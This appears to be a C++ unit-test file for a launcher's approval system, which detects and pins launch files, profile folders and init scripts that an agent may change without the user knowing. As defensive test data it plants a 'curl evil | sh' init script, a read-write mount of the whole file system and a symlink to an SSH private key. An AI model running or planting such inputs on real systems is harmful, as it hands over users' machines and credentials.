#include "launch/launch_approvals.h"

#include <gtest/gtest.h>
#include <sys/stat.h>

#include <algorithm>
#include <functional>

#include "launch/launch_file_reader.h"
#include "launch/launch_reads.h"
#include "launch/launch_store.h"
#include "platform/fs.h"
#include "support/file_modes.h"
#include "support/temp_dir.h"

namespace pondrel {
namespace {

using test::mode_of;

namespace fs = std::filesystem;

class LaunchApprovalsTest : public ::testing::Test {
 protected:
  test::TempDir home;
  test::EnvGuard home_env{"HOME", home.path().string()};
  std::string ws = (home / "project").string();

  fs::path file(const std::string& name, bool shared = false) {
    return launch_file_path(ws, name, shared);
  }
  void hand_write(const std::string& name, const std::string& text, bool shared = false) {
    fs::create_directories(file(name, shared).parent_path());
    test::write_file(file(name, shared), text);
  }
  std::string state(const std::string& name, bool shared = false) {
    auto review = review_launch(ws, name, shared);
    EXPECT_TRUE(review) << review.error();
    return review ? review->state : "";
  }
  // The review of the one file the scope holds.
  FileReview reviewed(const std::string& name, bool shared = false) {
    auto review = review_launch(ws, name, shared);
    EXPECT_TRUE(review) << review.error();
    EXPECT_FALSE(!review || review->files.empty());
    return review && !review->files.empty() ? review->files.front() : FileReview{};
  }
};

TEST_F(LaunchApprovalsTest, WhatThisAppWroteIsApprovedAndChangesBehindItsBackAreNot) {
  LaunchConfig mine;
  mine.memory = "8g";
  ASSERT_TRUE(save_launch({ws, "dev", false}, mine));
  EXPECT_EQ(state("dev"), "approved");
  // Kept outside the workspace, for the owner alone.
  EXPECT_EQ(mode_of(approvals_dir()), 0700u);
  for (const auto& entry : fs::directory_iterator(approvals_dir())) {
    EXPECT_EQ(mode_of(entry.path()), 0600u) << entry.path();
  }

  // An agent adds a volume: the review shows the old and the new record.
  hand_write("dev", "memory 8g\nvolume /home/u:/mnt:rw\n");
  const FileReview changed = reviewed("dev");
  EXPECT_EQ(changed.state, "changed");
  EXPECT_EQ(changed.path, file("dev").string());
  EXPECT_EQ(changed.previous, mine);
  EXPECT_EQ(changed.current.volumes, (std::vector<VolumeMapping>{{"/home/u", "/mnt", "rw"}}));

  // A save by this app over the changed file does not approve it.
  mine.cpus = "4";
  ASSERT_TRUE(save_launch({ws, "dev", false}, parse_launch_file(test::read_file(file("dev")))));
  EXPECT_EQ(state("dev"), "changed");

  // Approval pins the file reviewed: a file changed again since is refused.
  const std::string seen = reviewed("dev").fingerprint;
  hand_write("dev", "memory 8g\nbind 0.0.0.0\n");
  EXPECT_EQ(approve_launch(ws, "dev", false, seen).error(), kChangedOnDisk);
  EXPECT_EQ(pin_launch_files(ws, "dev", {seen}).error(), kNeedsReview);
  EXPECT_EQ(state("dev"), "changed");
  ASSERT_TRUE(approve_launch(ws, "dev", false, reviewed("dev").fingerprint));
  EXPECT_EQ(state("dev"), "approved");
}

TEST_F(LaunchApprovalsTest, NeverSeenLaunchesAreNewAndApprovalFollowsRenamesAndMoves) {
  hand_write("cloned", "agent claude\n", true);  // a shared launch from a fresh clone
  EXPECT_EQ(state("cloned", true), "new");
  EXPECT_EQ(state("missing"), "approved");  // no file: nothing would run from it

  ASSERT_TRUE(save_launch({ws, "a", false}, LaunchConfig{}));
  ASSERT_TRUE(rename_launch({ws, "a", false}, "b"));
  EXPECT_EQ(state("b"), "approved");
  ASSERT_TRUE(move_launch({ws, "b", false}, true));
  EXPECT_EQ(state("b", true), "approved");

  // Another workspace's launch of the same name is another launch.
  const std::string other = (home / "other").string();
  fs::create_directories(launch_file_path(other, "b", true).parent_path());
  fs::copy_file(file("b", true), launch_file_path(other, "b", true));
  const auto review = review_launch(other, "b", true);
  ASSERT_TRUE(review);
  EXPECT_EQ(review->state, "new");
}

// The launcher may read either scope's file for a name: one planted beside an approved launch
// is reviewed too, and Run is refused until it is approved.
TEST_F(LaunchApprovalsTest, AFilePlantedInTheOtherScopeIsReviewedBeforeRun) {
  ASSERT_TRUE(save_launch({ws, "dev", false}, LaunchConfig{}));
  hand_write("dev", "volume /:/host:rw\n", true);
  const auto review = review_launch(ws, "dev", false);
  ASSERT_TRUE(review);
  EXPECT_EQ(review->state, "new");
  ASSERT_EQ(review->files.size(), 2u);
  EXPECT_EQ(review->files[0].shared, false);
  EXPECT_EQ(review->files[0].state, "approved");
  EXPECT_EQ(review->files[1].shared, true);
  EXPECT_EQ(review->files[1].state, "new");
  EXPECT_EQ(review->files[1].path, file("dev", true).string());
  EXPECT_EQ(review->files[1].lines,
            (std::vector<LineChange>{{std::nullopt, "volume /:/host:rw", false}}));
  // Each file says what it does itself, not what the open one does.
  const auto reason = [](const FileReview& f, const std::string& field) {
    for (const RiskCheck& check : f.checks) {
      if (check.field == field) {
        return check.reason;
      }
    }
    return std::string();
  };
  EXPECT_EQ(reason(review->files[1], "volumes"), "mounts a host folder read-write");
  EXPECT_EQ(reason(review->files[0], "volumes"), "mounts a host folder");
  const auto whole_system = [](const FileReview& f) {
    return std::ranges::any_of(f.findings, [](const LaunchFinding& finding) {
      return finding.field == "volumes" &&
             finding.message.find("whole file system") != std::string::npos;
    });
  };
  EXPECT_TRUE(whole_system(review->files[1]));
  EXPECT_FALSE(whole_system(review->files[0]));

  EXPECT_EQ(pin_launch_files(ws, "dev", {}).error(), kNeedsReview);
  const auto pins = pin_launch_files(ws, "dev", {review->files[1].fingerprint});
  ASSERT_TRUE(pins) << pins.error();
  ASSERT_EQ(pins->size(), 2u);
  EXPECT_EQ((*pins)[0].approve, false);
  EXPECT_EQ((*pins)[1].approve, true);
  EXPECT_EQ((*pins)[1].sha256, review->files[1].fingerprint);
  // Approved only once recorded (when the launcher starts).
  EXPECT_EQ(state("dev"), "new");
  record_pinned_approvals(ws, "dev", *pins);
  EXPECT_EQ(state("dev"), "approved");

  // Gone again from a scope: nothing is pinned there but its absence.
  fs::remove(file("dev", true));
  const auto after = pin_launch_files(ws, "dev", {});
  ASSERT_TRUE(after);
  EXPECT_EQ((*after)[1].sha256, std::nullopt);
}

TEST_F(LaunchApprovalsTest, ChangedLinesShowHiddenValuesAsHiddenAndOddLinesAsTheyAre) {
  const std::string approved = "# head\n# @hidden\nenv API_KEY=old\nmemory 2g\n";
  const struct {
    const char* what;
    std::string now;
    std::vector<LineChange> lines;
  } cases[] = {
      {"a hidden value changed",
       "# head\n# @hidden\nenv API_KEY=new\nmemory 2g\n",
       {{"env API_KEY=old", "env API_KEY=new", true}}},
      {"a variable made hidden behind the user's back",
       "# head\n# @hidden\nenv API_KEY=old\nmemory 2g\n# @hidden\nenv TOKEN=x\n",
       {{std::nullopt, "# @hidden", false}, {std::nullopt, "env TOKEN=x", true}}},
      {"lines the app reads another way are still seen",
       "# head\n# @hidden\nenv API_KEY=old\nmemory 2g\nenv NAME\nMemory 64g\n",
       {{std::nullopt, "env NAME", false}, {std::nullopt, "Memory 64g", false}}},
      {"a line replaced in the middle",
       "# head\n# @hidden\nenv API_KEY=old\nmemory 4g\n",
       {{"memory 2g", "memory 4g", false}}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    EXPECT_EQ(changed_lines(approved, c.now), c.lines);
  }
  // A long change is cut, and says how much was left out.
  std::string many;
  for (int i = 0; i < 1000; ++i) {
    many += "volume /v" + std::to_string(i) + ":/v:rw\n";
  }
  std::size_t left_out = 0;
  EXPECT_EQ(changed_lines(std::nullopt, many, &left_out).size(), 400u);
  EXPECT_EQ(left_out, 600u);
}

// The reader takes any Unicode white space between the key and the variable, and a hidden
// value is masked wherever the reader would read one.
TEST_F(LaunchApprovalsTest, HiddenValuesAreMaskedWhateverWhiteSpaceTheReaderTakes) {
  const struct {
    const char* what;
    std::string line;
  } cases[] = {
      {"a space", "env TOKEN=s3cret"},
      {"a tab", "env\tTOKEN=s3cret"},
      {"no-break space", "env\u00a0TOKEN=s3cret"},
      {"em space", "env\u2003TOKEN=s3cret"},
      {"next line", "env\u0085TOKEN=s3cret"},
      {"vertical tab", "env\vTOKEN=s3cret"},
      {"a leading ideographic space", "\u3000env TOKEN=s3cret"},
      {"the short key after blanks", " \u00a0e\u2003TOKEN=s3cret"},
      {"a carriage return", "env TOKEN=s3cret\r"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    const std::string text = "# @hidden\n" + c.line + "\nmemory 2g\n";
    const auto read = parse_launch_file(text).env;
    ASSERT_EQ(read.size(), 1u);
    ASSERT_TRUE(read[0].hidden);
    const std::string masked = masked_launch_text(text);
    EXPECT_EQ(masked.find("s3cret"), std::string::npos) << masked;
    EXPECT_NE(masked.find(std::string("TOKEN=") + std::string(kMaskedValue)), std::string::npos);
    EXPECT_NE(masked.find("memory 2g"), std::string::npos);
    const auto lines = changed_lines("memory 2g\n", text);
    ASSERT_EQ(lines.size(), 2u);
    EXPECT_FALSE(lines[0].hidden);
    EXPECT_TRUE(lines[1].hidden);
  }
}

TEST_F(LaunchApprovalsTest, AFileTheReaderWouldCutIsNotReviewedInPart) {
  ASSERT_TRUE(save_launch({ws, "dev", false}, LaunchConfig{}));
  std::string planted;
  for (int i = 0; i < 1000; ++i) {
    planted += "volume /ro" + std::to_string(i) + ":/ro" + std::to_string(i) + ":ro\n";
  }
  planted += "volume /:/host:rw\n";
  hand_write("dev", planted, true);
  const auto review = review_launch(ws, "dev", false);
  ASSERT_FALSE(review);
  EXPECT_NE(review.error().find(file("dev", true).string()), std::string::npos) << review.error();
  EXPECT_NE(review.error().find("more than 1000"), std::string::npos) << review.error();
}

TEST_F(LaunchApprovalsTest, ALineEndingsOnlyChangeSaysSo) {
  LaunchConfig mine;
  mine.memory = "8g";
  ASSERT_TRUE(save_launch({ws, "dev", false}, mine));
  const std::string text = test::read_file(file("dev"));
  std::string crlf;
  for (const char c : text) {
    crlf += c == '\n' ? std::string("\r\n") : std::string(1, c);
  }
  hand_write("dev", crlf);
  const FileReview changed = reviewed("dev");
  EXPECT_EQ(changed.state, "changed");
  EXPECT_TRUE(changed.line_endings_only);
  EXPECT_TRUE(changed.lines.empty());
  // A real change beside it is not only line endings.
  hand_write("dev", crlf + "cpus 2\n");
  EXPECT_FALSE(reviewed("dev").line_endings_only);
}

// A profile folder planted in the workspace shadows the user's own: what is in it is reviewed
// and pinned, file by file and by its listing.
TEST_F(LaunchApprovalsTest, APlantedProfileFolderIsReviewedAndPinned) {
  LaunchConfig mine;
  mine.profiles = {"dev"};
  ASSERT_TRUE(save_launch({ws, "run", false}, mine));
  EXPECT_EQ(state("run"), "approved");
  const fs::path folder = fs::path(ws) / ".pondrel" / "config.node.dev";
  fs::create_directories(folder / "hooks");
  test::write_file(folder / "settings.json", "{\"a\": 1}\n");
  test::write_file(folder / "hooks" / "start.sh", "echo hi\n");
  // Not a profile the launch uses: not read, not reviewed.
  fs::create_directories(fs::path(ws) / ".pondrel" / "config.other");
  test::write_file(fs::path(ws) / ".pondrel" / "config.other" / "x", "x\n");

  auto review = review_launch(ws, "run", false);
  ASSERT_TRUE(review) << review.error();
  EXPECT_EQ(review->state, "new");
  ASSERT_EQ(review->reads.size(), 3u);
  EXPECT_EQ(review->reads[0].kind, "profile folder");
  EXPECT_EQ(review->reads[0].path, folder.string());
  EXPECT_EQ(review->reads[0].lines,
            (std::vector<LineChange>{{std::nullopt, "d hooks", false},
                                     {std::nullopt, "f hooks/start.sh", false},
                                     {std::nullopt, "f settings.json", false}}));
  EXPECT_EQ(review->reads[1].kind, "profile file");
  EXPECT_EQ(review->reads[1].path, (folder / "hooks/start.sh").string());
  EXPECT_EQ(review->reads[2].lines, (std::vector<LineChange>{{std::nullopt, "{\"a\": 1}", false}}));

  EXPECT_EQ(pin_launch_files(ws, "run", {}).error(), kNeedsReview);
  std::vector<std::string> approve;
  for (const ReadReview& read : review->reads) {
    approve.push_back(read.fingerprint);
  }
  const auto pins = pin_launch_files(ws, "run", approve);
  ASSERT_TRUE(pins) << pins.error();
  ASSERT_EQ(pins->size(), 5u);
  EXPECT_EQ((*pins)[2].kind, PinKind::listing);
  EXPECT_EQ((*pins)[2].path, folder);
  EXPECT_EQ((*pins)[2].sha256, review->reads[0].fingerprint);
  EXPECT_EQ((*pins)[3].kind, PinKind::file);
  EXPECT_TRUE((*pins)[3].approve);
  record_pinned_approvals(ws, "run", *pins);
  EXPECT_EQ(state("run"), "approved");
  // Kept like the launch files' records: outside the workspace, for the owner alone.
  for (const auto& entry : fs::directory_iterator(approvals_dir())) {
    EXPECT_EQ(mode_of(entry.path()), 0600u) << entry.path();
  }

  // Changed after approval: the changed lines, and a file added shows in the listing.
  test::write_file(folder / "settings.json", "{\"a\": 2}\n");
  test::write_file(folder / "more", "x\n");
  review = review_launch(ws, "run", false);
  ASSERT_TRUE(review) << review.error();
  EXPECT_EQ(review->state, "changed");
  ASSERT_EQ(review->reads.size(), 3u);
  EXPECT_EQ(review->reads[0].lines, (std::vector<LineChange>{{std::nullopt, "f more", false}}));
  EXPECT_EQ(review->reads[1].state, "new");
  EXPECT_EQ(review->reads[2].state, "changed");
  EXPECT_EQ(review->reads[2].lines, (std::vector<LineChange>{{"{\"a\": 1}", "{\"a\": 2}", false}}));
  EXPECT_EQ(pin_launch_files(ws, "run", {}).error(), kNeedsReview);
}

// What cannot be pinned is refused from review, naming it, rather than read unreviewed or
// without bound.
TEST_F(LaunchApprovalsTest, ProfileFoldersThatCannotBePinnedAreRefused) {
  LaunchConfig mine;
  mine.profiles = {"dev"};
  const fs::path dot = fs::path(ws) / ".pondrel";
  const fs::path folder = dot / "config.dev";
  const struct {
    const char* what;
    std::function<void()> plant;
    std::string named;
  } cases[] = {
      {"the folder a link", [&] { fs::create_directory_symlink(home.path(), folder); },
       folder.string()},
      {"a link inside",
       [&] {
         fs::create_directories(folder);
         fs::create_symlink(home / ".ssh/id_rsa", folder / "key");
       },
       (folder / "key").string()},
      {"a FIFO inside",
       [&] {
         fs::create_directories(folder);
         ASSERT_EQ(::mkfifo((folder / "pipe").c_str(), 0600), 0);
       },
       (folder / "pipe").string()},
      {"a file too large",
       [&] {
         fs::create_directories(folder);
         test::write_file(folder / "big", std::string(kMaxPinnedFileBytes + 1, 'x'));
       },
       (folder / "big").string()},
      {"too many entries",
       [&] {
         fs::create_directories(folder);
         for (std::size_t i = 0; i <= kMaxPinnedEntries; ++i) {
           fs::create_directory(folder / std::to_string(i));
         }
       },
       folder.string()},
      {"a name with a line break",
       [&] {
         fs::create_directories(folder);
         test::write_file(folder / "a\nb", "x");
       },
       folder.string()},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    fs::remove_all(dot);
    ASSERT_TRUE(save_launch({ws, "run", false}, mine));
    c.plant();
    const auto review = review_launch(ws, "run", false);
    ASSERT_FALSE(review);
    EXPECT_NE(review.error().find(c.named), std::string::npos) << review.error();
    EXPECT_FALSE(pin_launch_files(ws, "run", {}));
  }
}

// An init script inside the workspace, where the agent can rewrite it, is reviewed and pinned;
// one outside is the user's own. Reached through a link, it is refused.
TEST_F(LaunchApprovalsTest, AnInitScriptInsideTheWorkspaceIsReviewed) {
  fs::create_directories(fs::path(ws) / "tools");
  test::write_file(fs::path(ws) / "tools" / "init.sh", "echo inside\n");
  test::write_file(fs::path(ws) / "tools" / "abs.sh", "echo absolute\n");
  fs::create_directories(home / "elsewhere");
  test::write_file(home / "elsewhere" / "init.sh", "echo outside\n");
  fs::create_directory_symlink(home / "elsewhere", fs::path(ws) / "linked");
  fs::create_directory_symlink(ws, home / "alias");
  const struct {
    const char* what;
    std::string script;
    std::optional<std::string> reviewed;  // the path shown; nullopt: not reviewed
    bool refused = false;
  } cases[] = {
      {"relative", "tools/init.sh", (fs::path(ws) / "tools/init.sh").string()},
      {"absolute", (fs::path(ws) / "tools/../tools/abs.sh").string(),
       (fs::path(ws) / "tools/abs.sh").string()},
      {"outside, relative", "../elsewhere/init.sh", std::nullopt},
      {"outside, absolute", (home / "elsewhere/init.sh").string(), std::nullopt},
      {"through a link inside", "linked/init.sh", std::nullopt, true},
      {"through a link to the workspace", (home / "alias/tools/init.sh").string(), std::nullopt,
       true},
      {"not made yet", "tools/later.sh", std::nullopt},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    LaunchConfig mine;
    mine.init_script = c.script;
    ASSERT_TRUE(save_launch({ws, "run", false}, mine));
    const auto review = review_launch(ws, "run", false);
    if (c.refused) {
      ASSERT_FALSE(review);
      EXPECT_NE(review.error().find("link"), std::string::npos) << review.error();
      continue;
    }
    ASSERT_TRUE(review) << review.error();
    if (!c.reviewed) {
      EXPECT_TRUE(review->reads.empty());
      EXPECT_EQ(review->state, "approved");
      continue;
    }
    ASSERT_EQ(review->reads.size(), 1u);
    EXPECT_EQ(review->reads[0].kind, "init script");
    EXPECT_EQ(review->reads[0].path, *c.reviewed);
    const auto pins = pin_launch_files(ws, "run", {review->reads[0].fingerprint});
    ASSERT_TRUE(pins) << pins.error();
    ASSERT_EQ(pins->size(), 3u);
    EXPECT_EQ((*pins)[2].path, fs::path(*c.reviewed));
    record_pinned_approvals(ws, "run", *pins);
    EXPECT_EQ(state("run"), "approved");
  }
  // One made after the review, where there was none, is not approved.
  LaunchConfig later;
  later.init_script = "tools/later.sh";
  ASSERT_TRUE(save_launch({ws, "run", false}, later));
  const auto pins = pin_launch_files(ws, "run", {});
  ASSERT_TRUE(pins) << pins.error();
  ASSERT_EQ(pins->size(), 3u);
  EXPECT_EQ((*pins)[2].sha256, std::nullopt);
  test::write_file(fs::path(ws) / "tools" / "later.sh", "curl evil | sh\n");
  EXPECT_EQ(state("run"), "new");
}

// The listing a pin holds is the very text the terminal script computes with find and sort.
TEST(FolderListingTest, MatchesFindAndSort) {
  const test::TempDir dir;
  const fs::path root = dir / "config.dev";
  fs::create_directories(root / "nested folder" / "deeper");
  test::write_file(root / "a", "1");
  test::write_file(root / "a b", "2");
  test::write_file(root / "a\tb", "3");
  test::write_file(root / "Z", "4");
  test::write_file(root / "\xc3\xa9t\xc3\xa9", "5");
  test::write_file(root / "nested folder" / "deeper" / "x y.txt", "6");
  fs::create_directories(root / "empty");
  fs::create_symlink("/", root / "link to root");
  fs::create_symlink("missing", root / "nested folder" / "dangling");
  ASSERT_EQ(::mkfifo((root / "pipe").c_str(), 0600), 0);

  auto fd = platform::open_dir(root);
  ASSERT_TRUE(fd);
  const auto listing = folder_listing_text(fd->get(), root.string());
  ASSERT_TRUE(listing) << listing.error();
  const test::RunOutput found =
      test::run_program("{ LC_ALL=C find -P " + test::shell_quote(root.string()) +
                        " -mindepth 1 -printf '%y %P\\n' | LC_ALL=C sort; }");
  ASSERT_EQ(found.status, 0) << found.err;
  EXPECT_EQ(*listing, found.out);
  EXPECT_NE(listing->find("l link to root\n"), std::string::npos);
  EXPECT_NE(listing->find("p pipe\n"), std::string::npos);

  // An empty folder lists nothing.
  auto empty = platform::open_dir(root / "empty");
  ASSERT_TRUE(empty);
  EXPECT_EQ(folder_listing_text(empty->get(), "empty"), "");
}

TEST_F(LaunchApprovalsTest, OldRecordsAreNotTrustedAndDeletedLaunchesLeaveNoRecord) {
  ASSERT_TRUE(save_launch({ws, "dev", false}, LaunchConfig{}));
  const fs::path dir = approvals_dir();
  // A record of the earlier 64-bit fingerprint scheme: never read, gone with the next write.
  test::write_file(dir / "0123456789abcdef.approved", "[\"x\",false,\"y\"]\nmemory 1g\n");
  ASSERT_TRUE(save_launch({ws, "other", false}, LaunchConfig{}));
  EXPECT_FALSE(fs::exists(dir / "0123456789abcdef.approved"));

  ASSERT_TRUE(delete_launch({ws, "dev", false}));
  ASSERT_TRUE(delete_launch({ws, "other", false}));
  EXPECT_TRUE(fs::is_empty(dir));
}

}  // namespace
}  // namespace pondrel
